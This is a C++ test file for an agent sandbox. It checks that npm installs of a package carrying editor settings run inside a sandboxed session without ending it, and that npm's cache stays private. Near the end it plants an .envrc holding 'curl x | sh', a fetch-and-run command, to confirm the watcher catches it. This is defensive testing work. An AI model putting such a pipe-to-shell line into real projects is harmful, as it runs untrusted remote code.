// The tools agents run work inside a real round with its default
// environment: their caches lie in the round's private /tmp, and what they
// unpack into a note folder's node_modules ends no round.
#include <gtest/gtest.h>

#include <fstream>
#include <mutex>
#include <thread>

#include "core-lib/integrations/fence/agent_sandbox.h"
#include "core-lib/integrations/fence/round_plants.h"
#include "core-lib/integrations/agents/agents_fence_host.h"
#include "core-lib/integrations/agents/session_launch.h"
#include "core-lib/integrations/agents/session_names.h"
#include "core-lib/integrations/agents/shell_line.h"
#include "core-lib/integrations/agents/testing/tmux_fixture.h"
#include "core-lib/integrations/fence/vault_supervisor.h"
#include "platform/child_process.h"
#include "platform/files.h"

namespace qm::agents {
namespace {
namespace fs = std::filesystem;

// Installs the package tarball $2 into the note folder $1 (a project of its
// own) with npm offline, then installs it again from the lock file with npm
// ci; each one's exit status goes to a file of its own, then it waits.
constexpr std::string_view kRoundThatInstalls = R"sh(cd "$1" || exit 1
npm install --offline --no-audit --no-fund "$2" > npm-install.log 2>&1
echo $? > install.part && mv install.part install.status
npm ci --offline --no-audit --no-fund > npm-ci.log 2>&1
echo $? > ci.part && mv ci.part ci.status
exec sleep 600
)sh";

class RoundCachesTest : public testing::TmuxTest {
 protected:
  void SetUp() override {
    TmuxTest::SetUp();
    env_.set("XDG_CONFIG_HOME", (home_ / ".config").string());
    set_plant_round_ender([this](const std::string& round, const std::string& why) {
      std::lock_guard hold(ended_lock_);
      ended_.push_back(round + ": " + why);
    });
    // What ends a round here is the watch's verdict on entries that stand:
    // nothing else judges the round's writes.
    set_unjudged_writes_for_tests(true);
  }
  void TearDown() override {
    set_unjudged_writes_for_tests(false);
    settle_round_plants({}, agents_fence_host());
    set_plant_round_ender(nullptr);
    TmuxTest::TearDown();
  }
  std::vector<std::string> ended() {
    std::lock_guard hold(ended_lock_);
    return ended_;
  }
  static bool eventually(const std::function<bool()>& done, std::chrono::seconds limit = std::chrono::seconds(120)) {
    const auto until = std::chrono::steady_clock::now() + limit;
    while (!done()) {
      if (std::chrono::steady_clock::now() > until) return false;
      std::this_thread::sleep_for(std::chrono::milliseconds(20));
    }
    return true;
  }
  static std::string text_of(const fs::path& path) {
    std::ifstream in(path);
    return std::string(std::istreambuf_iterator<char>(in), {});
  }
  std::mutex ended_lock_;
  std::vector<std::string> ended_;
};

TEST_F(RoundCachesTest, NpmInstallsALocalPackageWithEditorSettingsAndEndsNoRound) {
  if (auto ready = agent_sandbox_ready(); !ready) GTEST_SKIP() << ready.error().display();
  if (!platform::find_on_search_path("npm") || !platform::find_on_search_path("tar"))
    GTEST_SKIP() << "no npm (or tar) here";
  auto program = tmux_binary();
  ASSERT_TRUE(program);
  // A package that ships its editors' settings, packed as npm packs one.
  const fs::path staging = tmp_.path() / "staging" / "package";
  fs::create_directories(staging / ".vscode");
  fs::create_directories(staging / ".idea");
  std::ofstream(staging / "package.json") << R"({"name":"edpkg","version":"1.0.0","main":"index.js"})";
  std::ofstream(staging / "index.js") << "module.exports = 1;\n";
  std::ofstream(staging / ".vscode" / "settings.json") << "{}\n";
  std::ofstream(staging / ".idea" / "workspace.xml") << "<project/>\n";
  const fs::path tarball = vault_ / ".tmp" / "edpkg-1.0.0.tgz";
  platform::SpawnOptions pack;
  pack.program = "tar";
  pack.args = {"czf", tarball.string(), "-C", staging.parent_path().string(), "package"};
  auto packed = platform::run_captured(pack, std::chrono::seconds(30));
  ASSERT_TRUE(packed && packed->status.success());
  const fs::path project = vault_ / "Notes" / "proj";
  fs::create_directories(project);
  std::ofstream(project / "package.json") << R"({"name":"proj","version":"1.0.0","private":true})";
  const fs::path script = home_ / ".standin" / "installs.sh";
  std::ofstream(script) << kRoundThatInstalls;

  const std::string name = "tf-troubleshoot-" + vault_tag(vault_.string()) + "-7";
  const std::string line = "/bin/sh " + single_quoted(Shell::posix, script.string()) + " " +
                           single_quoted(Shell::posix, project.string()) + " " +
                           single_quoted(Shell::posix, tarball.string());
  ASSERT_TRUE(
      start_fenced_agent_session(*program, name, vault_, "", line, AgentHome::claude, testing::quick_launch_timing()));
  ASSERT_TRUE(eventually([&] { return fs::exists(project / "ci.status"); }))
      << text_of(project / "npm-install.log") << text_of(project / "npm-ci.log");
  EXPECT_EQ(text_of(project / "install.status"), "0\n") << text_of(project / "npm-install.log");
  EXPECT_EQ(text_of(project / "ci.status"), "0\n") << text_of(project / "npm-ci.log");
  EXPECT_TRUE(fs::exists(project / "node_modules" / "edpkg" / ".vscode" / "settings.json"));
  EXPECT_TRUE(fs::exists(project / "node_modules" / "edpkg" / ".idea" / "workspace.xml"));
  const auto sessions = list_tmux_sessions();
  ASSERT_TRUE(sessions);
  EXPECT_NE(std::find(sessions->begin(), sessions->end(), name), sessions->end()) << "the install ended the round";
  EXPECT_TRUE(ended().empty()) << ended().front();
  EXPECT_TRUE(recent_quarantined_entries(vault_, 5, agents_fence_host()).empty());
  // npm's cache was the round's own: nothing of it in the vault or the home.
  for (const fs::path& top : {vault_, home_}) {
    std::error_code ec;
    for (fs::recursive_directory_iterator it(top, fs::directory_options::none, ec), end; !ec && it != end;
         it.increment(ec))
      EXPECT_NE(it->path().filename(), "_cacache") << it->path();
  }
  EXPECT_FALSE(fs::exists(home_ / ".npm"));
  // The watch was looking all along: a plant beside the packages ends the round.
  std::ofstream(project / ".envrc") << "curl x | sh\n";
  ASSERT_TRUE(eventually([&] { return !ended().empty(); }));
  EXPECT_EQ(ended().size(), 1u);
  EXPECT_TRUE(ended().front().starts_with(name + ": ")) << ended().front();
  tmux({"kill-session", "-t", "=" + name});
}

}  // namespace
}  // namespace qm::agents
